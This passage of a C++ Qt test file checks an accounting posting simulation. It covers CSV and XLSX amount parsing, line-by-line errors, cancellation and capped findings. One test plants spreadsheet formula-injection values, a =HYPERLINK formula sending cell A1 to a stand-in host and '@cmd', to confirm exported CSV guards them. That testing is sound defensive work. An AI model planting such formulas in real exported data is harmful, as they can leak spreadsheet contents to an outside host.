        result->accounts.first().name, QStringLiteral("APORTES A ENTIDADES PROMOTORAS DE SALUD"));
    QCOMPARE(Money::format(result->totalDebit), QStringLiteral("51368700.50"));
    QCOMPARE(Money::format(result->totalCredit), QStringLiteral("51368700.50"));
    QVERIFY(result->balanced());
    // The one line no rule covers: the night surcharge has no rule at all.
    QCOMPARE(result->findings.size(), 1);
    QCOMPARE(findingText(result->findings.first()),
        "sin-regla|12|320000.00|"
            + SimulationTerms::noRule(ofType(u'C'), 3, 30, QStringLiteral("320.000,00")));
    // Of the 20 lines one has no rule, and the other 19 post two sides each, which makes the 38
    // journal lines.
    QCOMPARE(result->lines, 20);
    QCOMPARE(journalLines, 38);
    QStringList expenses;
    for (const ExpenseTotal &total : result->expenses)
        expenses << QString::number(total.expense) + u'|' + total.name;
    QCOMPARE(expenses,
        QStringList({ QString::fromUtf8("10|GASTOS DE ADMINISTRACIÓN"), "20|GASTOS DE VENTAS",
            QString::fromUtf8("30|COSTOS DE PRODUCCIÓN") }));
}

void TestPostingSimulation::badAmountFilesAreRefusedByLine_data()
{
    QTest::addColumn<QByteArray>("content");
    QTest::addColumn<int>("line");
    QTest::addColumn<int>("column");
    QTest::addColumn<QString>("message");
    const QByteArray header = "tipo,concepto,gasto,valor\n";
    const QByteArray good = "C,1,10,100.00\n";
    QTest::newRow("a non-numeric amount") << header + good
            + "C,1,10,cien\n" << 3 << 4 << SimulationTerms::notAnAmount(3, QStringLiteral("cien"));
    QTest::newRow("an amount with thousands separators")
        << header + "C,1,10,\"1,000.00\"\n"
        << 2 << 4 << SimulationTerms::notAnAmount(2, QStringLiteral("1,000.00"));
    QTest::newRow("three decimals")
        << header + good + good + "A,1,1,10.005\n"
        << 4 << 4 << SimulationTerms::tooManyDecimals(4, QStringLiteral("10.005"));
    QTest::newRow("an unknown item type")
        << header + "X,1,10,1.00\n"
        << 2 << 1 << SimulationTerms::unknownType(2, QStringLiteral("X"), ItemTypes::letterList());
    // Here the amount itself doesn't fit, so its cell is named. In the next row both amounts fit
    // and only their sum doesn't, so the error names the second line with column 0 and speaks of
    // the total.
    QTest::newRow("a huge amount that would overflow")
        << header + "C,1,10,123456789012345678901234.00\n"
        << 2 << 4
        << SimulationTerms::amountTooLarge(2, QStringLiteral("123456789012345678901234.00"));
    QTest::newRow("a total past 64 bits")
        << header + "C,1,10,92233720368547758.07\nC,1,10,0.01\n"
        << 3 << 0 << SimulationTerms::totalTooLarge(3, QStringLiteral("0,01"));
    QTest::newRow("an item code that is no number")
        << header + "C,uno,10,1.00\n"
        << 2 << 2
        << SimulationTerms::notACode(2, SimulationTerms::itemColumn, QStringLiteral("uno"));
    // The largest signed 16-bit number is 32767, so 40000 must be refused and not wrapped into
    // some other expense code.
    QTest::newRow("an expense code past 16 bits")
        << header + "C,1,40000,1.00\n"
        << 2 << 3
        << SimulationTerms::notACode(2, SimulationTerms::expenseColumn, QStringLiteral("40000"));
    // The column in the error is the place of the cell in the file: the amount stands first here,
    // so it is 1 and not 4. The trailing zeros of 2.000 don't help it, since three decimals are
    // refused whatever their value.
    QTest::newRow("columns in another order are found by name")
        << QByteArray("valor,tipo,gasto,concepto\n1.00,C,10,1\n2.000,C,10,1\n") << 3 << 1
        << SimulationTerms::tooManyDecimals(3, QStringLiteral("2.000"));
    const QByteArray semicolons = "tipo;concepto;gasto;valor\r\nC;1;10;100,00\r\n";
    QTest::newRow("a lone point before three digits between semicolons is never guessed")
        << semicolons + "C;1;10;1.234\r\n"
        << 3 << 4
        << SimulationTerms::ambiguousAmount(
               3, 4, QStringLiteral("1.234"), u"punto", SimulationTerms::semicolonAmounts);
    QTest::newRow("a decimal point between semicolons states the semicolons' rule")
        << semicolons + "C;1;10;1234.50\r\n"
        << 3 << 4
        << SimulationTerms::notAnAmount(
               3, 4, QStringLiteral("1234.50"), SimulationTerms::semicolonAmounts);
    QTest::newRow("the amount's column is named wherever it stands")
        << QByteArray("valor;tipo;gasto;concepto\r\n12.345;C;10;1\r\n") << 2 << 1
        << SimulationTerms::ambiguousAmount(
               2, 1, QStringLiteral("12.345"), u"punto", SimulationTerms::semicolonAmounts);
    QTest::newRow("a comma before three digits between tabs is never guessed")
        << QByteArray("tipo\tconcepto\tgasto\tvalor\nC\t1\t10\t1,234\n") << 2 << 4
        << SimulationTerms::ambiguousAmount(
               2, 4, QStringLiteral("1,234"), u"coma", SimulationTerms::tabAmounts);
    QTest::newRow("grouped thousands between tabs state the tabs' rule")
        << QByteArray("tipo\tconcepto\tgasto\tvalor\nC\t1\t10\t1.234,50\n") << 2 << 4
        << SimulationTerms::notAnAmount(
               2, 4, QStringLiteral("1.234,50"), SimulationTerms::tabAmounts);
    // Semicolons split this header into three cells and so do commas. With nothing to prefer one
    // over the other, the file is refused at its header, before any amount is read.
    QTest::newRow("a header split alike by two separators is refused")
        << QByteArray("tipo;concepto;gasto,valor,x\r\nC;1;10,1,00\r\n") << 1 << 3
        << TabularMessages::ambiguousSeparator(1, 3, ';', ',', 3);
    QTest::newRow("a header without the amount")
        << QByteArray("tipo,concepto,gasto,importe\nC,1,10,1.00\n") << 1 << 0
        << SimulationTerms::missingColumn(SimulationTerms::amountColumn);
}

void TestPostingSimulation::badAmountFilesAreRefusedByLine()
{
    QFETCH(QByteArray, content);
    QFETCH(int, line);
    QFETCH(int, column);
    QFETCH(QString, message);
    // The file is refused before its rules matter: the demo's are enough.
    VARDEL_TEST_DATABASE_ON(database, Backend::SQLite, Content::Demo);
    // This provider is complete although the file never gets as far as a result, so what fails is
    // the file and not the connection.
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    SimulationError error;
    QVERIFY(!PostingSimulation::run(&provider, 1, content, {}, {}, error));
    QCOMPARE(error.message, message);
    QCOMPARE(error.line, line);
    QCOMPARE(error.column, column);
    // A refused file and a run stopped by its caller both give no result; this flag is what tells
    // them apart.
    QVERIFY(!error.cancelled);
}

void TestPostingSimulation::anXlsxWorkbookIsReadLikeCsv()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("importes.xlsx"));
    QString message;
    {
        // The writer lives in its own block so that it is destroyed, and the file let go, before
        // the simulation opens the same path.
        const std::unique_ptr<TableWriter> writer
            = TableWriter::create(TableFormat::Xlsx, path, message);
        QVERIFY2(writer, qPrintable(message));
        // Column names are matched without regard to case, and the extra column is allowed, as in
        // a CSV file. The first row below has no cell for it at all.
        QVERIFY(writer->writeHeader({ "TIPO", "Concepto", "gasto", "valor", "nota" }, message));
        // Codes and a whole amount as numbers, the other amount as text.
        QVERIFY(writer->writeRow({ "C", 2, 20, 150 }, message));
        QVERIFY(writer->writeRow({ "P", 8, 10, "-0.07", "ajuste" }, message));
        QVERIFY2(writer->finish(message), qPrintable(message));
    }
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    QStringList journal;
    SimulationError error;
    const std::optional<SimulationResult> result = PostingSimulation::run(
        &provider, 1, path, [&journal](const JournalLine &line) { journal << journalText(line); },
        {}, error);
    QVERIFY2(result, qPrintable(error.message));
    // The number 150 gains its two decimals and the text -0.07 is reversed to the other side, so
    // both kinds of cell reach the same cents. Rows are numbered as in a CSV file, the first after
    // the header being 2.
    QCOMPARE(journal,
        QStringList({ "2|C|2|20|510506|150.00|0.00", "2|C|2|20|250505|0.00|150.00",
            "3|P|8|10|510506|0.00|0.07", "3|P|8|10|250505|0.07|0.00" }));
    QVERIFY(result->isClean());
}

void TestPostingSimulation::aStoppedRunGivesNoResult()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    QByteArray content = "tipo,concepto,gasto,valor\n";
    for (int line = 0; line < 10000; ++line)
        content += "C,1,10,1.00\n";
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    QList<int> told;
    SimulationError error;
    // The reader calls this with the lines read so far and goes on while it gives true. At 4096 it
    // does; at 8192, no longer below 8000, it gives false and the run ends.
    const auto progress = [&told](int read) {
        told << read;
        return read < 8000;
    };
    // Thousands of lines had been taken in by then, but a partial total could pass for the whole,
    // so a stopped run gives no result at all.
    QVERIFY(!PostingSimulation::run(&provider, 1, content, {}, progress, error));
    QVERIFY(error.cancelled);
    QCOMPARE(error.message, SimulationTerms::cancelled.toString());
    // Progress is told every 4096 lines, and the stop takes effect at once: there is no further
    // call for the end of the file.
    QCOMPARE(told, QList<int>({ 4096, 8192 }));

    // Left to run, it is told of the end too.
    told.clear();
    const std::optional<SimulationResult> result = PostingSimulation::run(
        &provider, 1, content, {},
        [&told](int read) {
            told << read;
            return true;
        },
        error);
    QVERIFY(result);
    QCOMPARE(result->lines, 10000);
    // The last call comes with the full count, though 10000 is no multiple of 4096, so a display
    // of progress can reach its end.
    QCOMPARE(told, QList<int>({ 4096, 8192, 10000 }));
}

// The tables saved as CSV: a master's name that a spreadsheet would run as a formula goes behind
// an apostrophe; an amount, negative ones included, stays the number it is.
void TestPostingSimulation::savedTablesGuardNamesButNotAmounts()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    run(database.database(),
        QStringLiteral("UPDATE NM_CTACO SET NOM_CUEN = '=HYPERLINK(\"http://x/?\"&A1,\"clic\")' "
                       "WHERE COD_CUEN = '250505'"));
    run(database.database(),
        QStringLiteral("UPDATE NM_GACON SET NOM_GAST = '@cmd' WHERE COD_GAST = 1"));
    // The second amount uses the renamed expense and account and leaves 250505 with a balance of
    // 0.30 - 1000.10 = -999.80. The third has no rule, so its negative amount lands in the table
    // of findings.
    const Run run = simulate(database, { "C,1,10,1000.10", "A,7,1,-0.30", "C,2,30,-5.00" });
    QVERIFY(run.result);
    QTemporaryDir folder;
    // Saves one table and gives back the bytes of the file. If saving fails, the error text is
    // returned in their place, and since it won't hold the expected row, the check prints it. The
    // path is the same for each table, so each call replaces the file before.
    const auto saved = [&](SimulationTables::Table table) {
        const QString path = folder.filePath(QStringLiteral("tabla.csv"));
        QString error;
        if (!SimulationTables::save(TableFormat::Csv, path, table, {}, *run.result, error))
            return error.toUtf8();
        QFile file(path);
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    };

    const QByteArray accounts = saved(SimulationTables::Table::Accounts);
    // Quotes inside a cell are doubled as CSV asks, and the apostrophe stands inside the quoted
    // cell, ahead of the equals sign. The balance also begins with a character that can start a
    // formula, yet it has no apostrophe.
    QVERIFY2(accounts.contains("\"250505\",\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\","
                               "\"0.30\",\"1000.10\",\"-999.80\"\r\n"),
        accounts.constData());
    const QByteArray expenses = saved(SimulationTables::Table::Expenses);
    QVERIFY2(expenses.contains("1,\"'@cmd\",\"0.30\",\"0.30\",\"0.00\"\r\n"), expenses.constData());
    const QByteArray findings = saved(SimulationTables::Table::Findings);
    QVERIFY2(findings.contains(",2,30,\"-5.00\","), findings.constData());
    // Looks for a cell that opens with an apostrophe and a minus, which is how a guarded negative
    // amount would look in any of the three tables.
    for (const QByteArray &csv : { accounts, expenses, findings })
        QVERIFY2(!csv.contains(",\"'-"), csv.constData());
}

// Findings past the first ones are counted, not kept, and go to the sink as they come: a run of
// millions of lines without rule holds the same memory as one of a few thousand.
void TestPostingSimulation::aLongRunKeepsItsFirstFindingsAndCountsTheOthers()
{
    VARDEL_TEST_DATABASE_ON(database, Backend::SQLite, Content::EmptySchema);
    seedCleanSet(database.database());
    run(database.database(), ruleInsert(1, 3, 10, "C", "510506", nullptr));
    // Taken from the class, so the sums below follow if the limit changes; only the notes at the
    // end spell it out as 1.000.
    constexpr int kept = SimulationResult::keptFindings;
    QByteArray content = "tipo,concepto,gasto,valor\n";
    // These lines alone fill the kept findings and leave 200 over. The 100 one-sided lines come
    // after them, so all of those are merely counted, and the last line is posted without a
    // finding.
    for (int line = 0; line < kept + 200; ++line)
        content += "C,99,10,1.00\n";
    for (int line = 0; line < 100; ++line)
        content += "C,3,10,2.00\n";
    content += "C,1,10,5.00\n";
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    QList<int> told;
    SimulationError error;
    // The fourth argument is the journal's sink, empty here, the fifth receives the findings and
    // the sixth the progress.
    const std::optional<SimulationResult> result = PostingSimulation::run(
        &provider, 1, content, {},
        [&told](const SimulationFinding &finding) { told << finding.line; }, {}, error);
    QVERIFY2(result, qPrintable(error.message));

    // The lines with a finding run from 2 to kept + 301 without a gap. The good line, kept + 302,
    // must not be told.
    QList<int> every;
    for (int line = 2; line < kept + 302; ++line)
        every << line;
    QCOMPARE(told, every);
    QCOMPARE(result->findings.size(), qsizetype(kept));
    QCOMPARE(result->findings.constLast().line, kept + 1);
    QCOMPARE(result->omitted.noRule, 200);
    QCOMPARE(result->omitted.oneSided, 100);
    QCOMPARE(result->omitted.ambiguous, 0);
    // Counts the kept and the omitted together: kept + 200 + 100.
    QCOMPARE(result->findingCount(), kept + 300);
    QCOMPARE(result->lines, kept + 301);
    // The 100 one-sided lines and the single complete one; a one-sided line is posted even when
    // its finding is no longer kept.
    QCOMPARE(result->postedLines, 101);
    QVERIFY(!result->isClean());
    // A heading comes first, then one note for each kind that has omitted findings. The ambiguous
    // ones, at 0, get no note.
    QCOMPARE(result->omittedNotes(),
        QStringList(
            { QString::fromUtf8("Se muestran los primeros 1.000 hallazgos; los demás se cuentan:"),
                QString::fromUtf8("… y 200 líneas más sin regla"),
                QString::fromUtf8("… y 100 líneas más sin contrapartida") }));
}

// Starts a QCoreApplication and no GUI one, so the tests run without a display.
QTEST_GUILESS_MAIN(TestPostingSimulation)
#include "tst_postingsimulation.moc"
